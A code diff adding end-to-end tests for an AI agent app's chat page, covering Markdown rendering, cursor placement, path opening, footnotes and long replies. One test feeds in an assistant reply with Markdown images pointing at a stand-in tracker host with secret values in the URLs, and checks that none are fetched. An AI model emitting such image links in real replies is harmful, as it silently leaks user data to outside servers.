@@ -126,6 +126,162 @@ describe("execution page", () => {
     await page.context().close();
   });
 
+  it("fetches no remote image of a reply: each shows as a link that opens only when clicked", async () => {
+    const hostile = [
+      "Report ready ![tracking pixel](https://tracker.example/p.png?secret=abc123).",
+      "[![site logo](https://tracker.example/logo.png?secret=def)](https://shop.example/home)",
+      "Also ![chart][c] and ![](//tracker.example/blank.gif)",
+      "",
+      "[c]: https://tracker.example/chart.png?secret=ghi",
+    ].join("\n");
+    for (const scheme of ["light", "dark"] as const) {
+      const before = harness.outside.length;
+      const page = await openTask(storedTask("completed", [msg("user", "Summarise the shop"), msg("assistant", hostile)]), scheme);
+      const markdown = page.getByTestId("markdown");
+      await markdown.getByText("tracking pixel").waitFor();
+      await page.waitForTimeout(500);
+      expect(await markdown.locator("img").count()).toBe(0);
+      expect(harness.outside.slice(before)).toEqual([]);
+      expect(await page.evaluate(() => (window as any).__fake.violations)).toEqual([]);
+      const links = await markdown.locator("a").evaluateAll((as) => as.map((a) => [a.textContent, a.getAttribute("href")]));
+      expect(links).toEqual([
+        ["tracking pixel", "https://tracker.example/p.png?secret=abc123"],
+        ["site logo", "https://shop.example/home"],
+        ["chart", "https://tracker.example/chart.png?secret=ghi"],
+        ["//tracker.example/blank.gif", "//tracker.example/blank.gif"],
+      ]);
+      await page.screenshot({ path: join(SCREENS, `remote-image-link-${scheme}.png`) });
+      const opened = async () => (await bridgeCalls(page, "browserNavigate")).map((c) => c[2]).filter((url) => url !== "about:blank");
+      expect(await opened()).toEqual([]);
+      const box = (await markdown.getByText("tracking pixel").boundingBox())!;
+      await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+      await expect.poll(opened).toEqual(["https://tracker.example/p.png?secret=abc123"]);
+      await page.context().close();
+    }
+  });
+
+  it("spaces Markdown blocks as the look asks, and types out with the cursor right after the text", async () => {
+    const page = await openTask(storedTask("completed", [msg("assistant", `First paragraph.\n\nSecond paragraph.\n\n${TABLE}`)]));
+    const gaps = await page.getByTestId("markdown").evaluate((md) => {
+      const kids = [...md.children].map((e) => e.getBoundingClientRect());
+      return kids.slice(1).map((box, i) => Math.round(box.top - kids[i].bottom));
+    });
+    // p, p, p, table, p: paragraphs 4 px apart, the table 8 px from what is around it.
+    expect(gaps).toEqual([4, 4, 8, 8]);
+    await page.context().close();
+
+    const running = await openTask(storedTask("running", [msg("user", "Compare the two reports")]));
+    await emit(running, "onTaskUpdateBatch", { taskId: "task_1", messages: [msg("assistant", `Reading **both** files now, ${"and then comparing them ".repeat(8)}`)] });
+    const cursor = running.getByTestId("typing-cursor");
+    await cursor.waitFor();
+    await running.waitForTimeout(300);
+    const place = await cursor.evaluate((c) => {
+      const text = c.closest("[data-testid=streaming-text]")!.querySelector("p")!;
+      const range = document.createRange();
+      range.setStart(text, 0);
+      range.setEndBefore(c);
+      const lines = [...range.getClientRects()];
+      const last = lines[lines.length - 1];
+      const box = c.getBoundingClientRect();
+      return { sameLine: box.top < last.bottom && box.bottom > last.top, after: Math.round(box.left - last.right) };
+    });
+    expect(place.sameLine).toBe(true);
+    expect(place.after).toBeGreaterThanOrEqual(0);
+    expect(place.after).toBeLessThanOrEqual(4);
+    await running.context().close();
+  });
+
+  it("opens a clicked path as the main process resolves it, and moves within the reply for a footnote", async () => {
+    const filler = Array.from({ length: 60 }, (_, i) => `Paragraph ${i} of the long reply.`).join("\n\n");
+    const reply = `Saved \`~/notes/report.md\`, \`./out/summary.md\` and \`~/notes/data.xlsx\`, see the note[^1].\n\n${filler}\n\n[^1]: The note itself.`;
+    const page = await openTask(storedTask("completed", [msg("assistant", reply)]), "light", { resolveTaskPath: "/home/u/notes/report.md" });
+    const markdown = page.getByTestId("markdown");
+    const clickOn = async (locator: ReturnType<Page["locator"]>) => {
+      // The view first goes to the end of the conversation, and the browser half opens beside the reply on the
+      // first opening: the reply settles first.
+      await page.waitForTimeout(400);
+      await locator.scrollIntoViewIfNeeded();
+      await page.waitForTimeout(100);
+      const box = (await locator.boundingBox())!;
+      await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
+    };
+    const opened = async () => (await bridgeCalls(page, "browserNavigate")).map((c) => c[2]).filter((url) => url !== "about:blank");
+    await clickOn(markdown.locator("code", { hasText: "~/notes/report.md" }));
+    await expect.poll(opened).toEqual(["file:///home/u/notes/report.md"]);
+    await setAnswers(page, { resolveTaskPath: "/tmp/task-folder/out/summary.md" });
+    await clickOn(markdown.locator("code", { hasText: "./out/summary.md" }));
+    await expect.poll(opened).toEqual(["file:///home/u/notes/report.md", "file:///tmp/task-folder/out/summary.md"]);
+    await setAnswers(page, { resolveTaskPath: "/home/u/notes/data.xlsx" });
+    await clickOn(markdown.locator("code", { hasText: "~/notes/data.xlsx" }));
+    await expect.poll(async () => (await bridgeCalls(page, "openPath")).map((c) => c[1])).toEqual(["/home/u/notes"]);
+    expect((await bridgeCalls(page, "resolveTaskPath")).map((c) => c.slice(1))).toEqual([
+      ["~/notes/report.md", "task_1"],
+      ["./out/summary.md", "task_1"],
+      ["~/notes/data.xlsx", "task_1"],
+    ]);
+
+    // The footnote mark moves the view to the note, and the note's back mark moves it back; nothing is opened.
+    const inView = (selector: string) =>
+      page.evaluate((s) => {
+        const box = document.querySelector(s)!.getBoundingClientRect();
+        const view = document.querySelector("[data-testid=messages-scroll-container]")!.getBoundingClientRect();
+        return box.top >= view.top && box.bottom <= view.bottom;
+      }, selector);
+    const note = "[data-testid=markdown] [id='user-content-fn-1']";
+    expect(await inView(note)).toBe(false);
+    await clickOn(markdown.locator("sup a"));
+    await expect.poll(() => inView(note)).toBe(true);
+    await clickOn(markdown.locator("[data-footnote-backref]"));
+    await expect.poll(() => inView("[data-testid=markdown] sup")).toBe(true);
+    expect(await opened()).toHaveLength(2);
+    expect(await bridgeCalls(page, "openExternal")).toEqual([]);
+    await page.context().close();
+  });
+
+  it("shows a very long reply at once and draws it in parts around the view, a long table too", async () => {
+    const paragraphs = Array.from({ length: 2500 }, (_, i) => `Paragraph ${i}: the **prices** of shop ${i % 40} differ by \`${i % 7}\` euros from the list.`);
+    const rows = Array.from({ length: 3000 }, (_, i) => `| ${i} | store ${i % 40} | item ${i} | ${i % 90} euros |`);
+    const table = `Prices:\n\n| # | Shop | Item | Price |\n|---|---|---|---|\n${rows.join("\n")}\n\nTable end.`;
+    const page = await openTask(storedTask("running", [msg("user", "Compare the shops")]));
+    const scroller = page.getByTestId("messages-scroll-container");
+    const markdown = page.getByTestId("markdown").last();
+    /** Scrolls down a screen at a time until `text` is drawn; answers the most elements the reply held meanwhile. */
+    const scrollUntil = async (text: string) => {
+      let most = 0;
+      for (let i = 0; i < 400 && !(await markdown.evaluate((md, t) => md.textContent!.includes(t), text)); i++) {
+        await scroller.evaluate((el) => el.scrollBy(0, el.clientHeight));
+        await page.waitForTimeout(30);
+        most = Math.max(most, await markdown.evaluate((md) => md.getElementsByTagName("*").length));
+      }
+      return most;
+    };
+
+    // Streamed in as the last reply of a running task: shown whole at once, not typed out for minutes.
+    await emit(page, "onTaskUpdateBatch", { taskId: "task_1", messages: [msg("assistant", paragraphs.join("\n\n"))] });
+    await markdown.getByText("Paragraph 0:").waitFor();
+    expect(await page.getByTestId("typing-cursor").count()).toBe(0);
+    expect(await markdown.evaluate((md) => md.textContent!.includes("Paragraph 2499:"))).toBe(false);
+    expect(await scrollUntil("Paragraph 2499:")).toBeLessThan(3000);
+    // What lies far above the view is a space of its height, no longer its text.
+    expect(await markdown.evaluate((md) => md.textContent!.includes("Paragraph 0:"))).toBe(false);
+    await scroller.evaluate((el) => (el.scrollTop = 0));
+    await markdown.getByText("Paragraph 0:").waitFor();
+
+    await emit(page, "onTaskUpdateBatch", { taskId: "task_1", messages: [msg("assistant", table)] });
+    // Far below the view it is drawn when the reader comes to it.
+    await page.getByTestId("message-bubble").nth(2).waitFor();
+    await scroller.evaluate((el) => (el.scrollTop = el.scrollHeight));
+    await markdown.getByText("Prices:").waitFor();
+    expect(await scrollUntil("Table end.")).toBeLessThan(3000);
+    const cells = await markdown.evaluate((md) => [...md.querySelectorAll("tr")].map((tr) => tr.children[0].textContent));
+    expect(cells).toContain("2999");
+    expect(cells).not.toContain("0");
+    // One table to the eye: the header is not repeated where a part goes on with the table.
+    expect(cells).not.toContain("#");
+    await page.screenshot({ path: join(SCREENS, "execution-long-table.png") });
+    await page.context().close();
+  });
+
   it("draws Markdown on the page itself when its parser worker cannot load", async () => {
     const page = await harness.open({ settings: ready, answers: { getTask: storedTask("completed", [msg("assistant", "Found **3** reports")]), isE2EMode: false, getDebugMode: false } });
     const refused: string[] = [];
